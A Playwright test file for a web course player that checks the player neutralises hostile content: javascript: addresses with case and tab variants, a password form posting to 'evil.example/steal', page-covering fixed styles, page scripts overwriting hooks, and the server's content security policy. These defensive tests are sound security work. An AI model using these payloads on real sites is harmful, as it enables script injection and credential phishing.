// Hostile content in a real browser: script addresses, forms and page-covering styles in the texts,
// a page script replacing the hooks, a slide whose screen throws, and the policy the server sends.
import type { Page } from '@playwright/test';
import {
  DEMO,
  currentFrame,
  expect,
  expectPosition,
  jumpTo,
  openCourse,
  readContent,
  serveContent,
  test,
} from './helpers';

declare global {
  interface Window {
    __ran?: number;
    __control?: number;
  }
}

const ANIMATION: [number, number] = [4, 0];

/** Opens the web deployment on the development course, changed by `edit` first. */
async function openEdited(page: Page, edit: (content: ReturnType<typeof readContent>) => void) {
  const content = readContent(DEMO);
  edit(content);
  await serveContent(page, content);
  await page.setViewportSize({ width: 1280, height: 800 });
  await openCourse(page, 'web');
}

test.describe('with the page policy bypassed', () => {
  test.use({ bypassCSP: true });

  for (const address of [
    'javascript:void(parent.__ran=1)',
    ' JaVaScRiPt:void(parent.__ran=2)',
    'java\tscript:void(parent.__ran=3)',
  ]) {
    test(`an animation address ${JSON.stringify(address)} runs nothing`, async ({ page }) => {
      const logs: string[] = [];
      page.on('console', (m) => logs.push(m.text()));
      await openEdited(page, (content) => {
        content.sections[ANIMATION[0]]!.slides[ANIMATION[1]]!.animationUrl = address;
      });
      // The control: with the policy bypassed, a script address in a frame does run.
      await page.evaluate(() => {
        const probe = document.createElement('iframe');
        probe.src = 'javascript:void(parent.__control=1)';
        document.body.append(probe);
      });
      await expect.poll(() => page.evaluate(() => window.__control)).toBe(1);

      await jumpTo(page, ...ANIMATION);
      await page.waitForTimeout(500);
      expect(await page.evaluate(() => window.__ran)).toBeUndefined();
      const src = await currentFrame(page).locator('iframe.animation-frame').getAttribute('src');
      expect(src ?? '').not.toMatch(/script/i);
      expect(logs.filter((line) => line.includes('content address refused'))).toHaveLength(1);
    });
  }
});

test('the animation frame is sandboxed and its document still drives the course', async ({ page }) => {
  await openEdited(page, () => {});
  await jumpTo(page, ...ANIMATION);
  const frame = currentFrame(page).locator('iframe.animation-frame');
  await expect(frame).toHaveAttribute('sandbox', 'allow-scripts allow-same-origin');
  // The document ends its animation through the shared flag, which opens the way forward.
  await expect
    .poll(() => page.evaluate(() => window.veltraPlayer!.state.currentSlide?.isContentViewed), {
      timeout: 15_000,
    })
    .toBe(true);
});

test('a form in a sanitised text renders no form control', async ({ page }) => {
  const FORM =
    '<form action="https://evil.example/steal" method="post"><label>Senha <input type="password" name="p"></label>' +
    '<select name="s"><option>a</option></select><textarea name="t">x</textarea><button>Enviar</button>' +
    '<input type="submit" value="Ir"></form><p class="after">depois</p>';
  await openEdited(page, (content) => {
    content.sections[0]!.slides[0]!.body = FORM;
  });
  const body = currentFrame(page).locator('.text-body');
  await expect(body.locator('p.after')).toHaveText('depois');
  await expect(body.locator('form, input, textarea, select, button, label')).toHaveCount(0);
  await expect(body).toContainText('Senha');
});

test('a full-screen fixed style is dropped: the sanitised mode keeps the other styles, the trusted mode none', async ({
  page,
}) => {
  const COVER = 'position: fixed; inset: 0; z-index: 2147483647; background-color: rgb(255, 0, 0)';
  await openEdited(page, (content) => {
    const slide = content.sections[0]!.slides[0]!;
    slide.title = `Termos <font class="cover" style="${COVER}">capa</font>`;
    slide.body = `<p class="cover" style="${COVER}">capa</p><p style="POSITION:absolute;top:0">b</p>`;
  });
  const frame = currentFrame(page);
  const title = frame.locator('.title-text .cover');
  const body = frame.locator('.text-body p.cover');
  for (const cover of [title, body]) {
    await expect(cover).toHaveCSS('position', 'static');
    await expect(cover).toHaveCSS('z-index', 'auto');
  }
  await expect(body).toHaveCSS('background-color', 'rgb(255, 0, 0)');
  await expect(title).not.toHaveAttribute('style');
  await expect(frame.locator('.text-body p').nth(1)).toHaveCSS('position', 'static');
  // The course's own controls are still the ones under the pointer.
  await frame.getByRole('button', { name: 'Continuar' }).click();
  await expectPosition(page, 0, 1);
});

test('a page script cannot replace the hooks embedded documents call', async ({ page }) => {
  await openEdited(page, () => {});
  // The audio hook comes with the animation screen, built after the first paint: the attempts
  // are made once every hook is in place.
  await page.waitForFunction(() => typeof window.playAudio === 'function');
  const outcome = await page.evaluate(() => {
    const veltra = window.veltra!;
    const hooks = { moveNext: veltra.moveNext, movePrevious: veltra.movePrevious, flags: veltra.flags };
    const audio = window.playAudio;
    const stolen = () => {
      (window as unknown as { __ran: number }).__ran = 1;
    };
    const attempts = [
      () => Object.assign(veltra, { moveNext: stolen }),
      () => Object.defineProperty(veltra, 'moveNext', { value: stolen }),
      () => Object.defineProperty(veltra, 'movePrevious', { get: () => stolen }),
      () => Object.assign(veltra, { flags: { currentAnimationEnded: true } }),
      () => Object.assign(window, { veltra: { moveNext: stolen } }),
      () => Object.defineProperty(window, 'veltra', { value: { moveNext: stolen } }),
      () => Object.assign(window, { playAudio: stolen }),
    ];
    const refused = attempts.map((attempt) => {
      try {
        attempt();
        return false;
      } catch {
        return true;
      }
    });
    return {
      refused,
      kept:
        window.veltra === veltra &&
        veltra.moveNext === hooks.moveNext &&
        veltra.movePrevious === hooks.movePrevious &&
        veltra.flags === hooks.flags &&
        window.playAudio === audio,
    };
  });
  expect(outcome).toEqual({ refused: [true, true, true, true, true, true, true], kept: true });
  // The hook still does its job.
  await page.evaluate(() => window.veltra!.moveNext!());
  await expectPosition(page, 0, 1);
  expect(await page.evaluate(() => window.__ran)).toBeUndefined();
});

test.describe('a slide whose screen throws', () => {
  const VIDEO: [number, number] = [3, 1];
  const viewed = (page: Page, at: [number, number]) =>
    page.evaluate(([s, i]) => window.veltraPlayer!.state.sections![s]!.slides[i]!.isContentViewed, at);

  test('a field of the wrong type: the slide shows its notice, is logged once, and the learner moves on', async ({
    page,
  }) => {
    const logs: string[] = [];
    page.on('console', (m) => logs.push(m.text()));
    // The start-up reading drops a wrong-typed field from the file, so the number is put in the
    // run's own record before the slide is shown: the title is rich text, and a number in its
    // place breaks the screen's render.
    await openEdited(page, () => {});
    await page.evaluate(([s, i]) => {
      (window.veltraPlayer!.state.sections![s]!.slides[i] as { title?: unknown }).title = 42;
    }, VIDEO);
    await jumpTo(page, ...VIDEO);
    const frame = currentFrame(page);
    await expect(frame.locator('.slide-failed-notice')).toHaveText(
      'Não foi possível mostrar este conteúdo. Você pode seguir para o próximo slide.',
    );
    await expect(frame.locator('video')).toHaveCount(0);
    // The video never plays, yet the slide counts as viewed: the gate holds nobody here.
    expect(await viewed(page, VIDEO)).toBe(true);
    // The header, the arrows and the menu are untouched: the way forward is open.
    await page.locator('.arrow-right').click();
    await expectPosition(page, ...ANIMATION);
    await page.locator('.arrow-left').click();
    await expectPosition(page, ...VIDEO);
    expect(logs.filter((line) => line.includes('slide screen "videoAndText" failed'))).toHaveLength(1);
  });

  test('a field broken while the course runs: only that slide changes', async ({ page }) => {
    await openEdited(page, () => {});
    await jumpTo(page, ...VIDEO);
    await expect(currentFrame(page).locator('video')).toHaveCount(1);
    await page.evaluate(([s, i]) => {
      const slide = window.veltraPlayer!.state.sections![s]!.slides[i]!;
      slide.title = {
        toString() {
          throw new Error('unreadable title');
        },
      } as unknown as string;
    }, VIDEO);
    await expect(currentFrame(page).locator('.slide-failed-notice')).toBeVisible();
    expect(await viewed(page, VIDEO)).toBe(true);
    await page.keyboard.press('ArrowRight');
    await expectPosition(page, ...ANIMATION);
    await expect(currentFrame(page).locator('iframe.animation-frame')).toHaveCount(1);
  });
});

test('the server sends the page policy as a header, with the form, base and object rules', async ({
  request,
}) => {
  for (const path of ['/web/index.html', '/phone/index.html']) {
    const response = await request.get(path);
    const header = response.headers()['content-security-policy'] ?? '';
    const meta = /http-equiv="Content-Security-Policy"\s+content="([^"]*)"/.exec(await response.text())?.[1];
    expect(header).toBe(meta?.replace(/\s+/g, ' ').trim());
    for (const rule of ["form-action 'none'", "base-uri 'none'", "object-src 'none'", "script-src 'self'"]) {
      expect(header).toContain(rule);
    }
  }
  const lms = await request.get('/lms/lms.html');
  expect(lms.headers()['content-security-policy']).toBeUndefined();
});
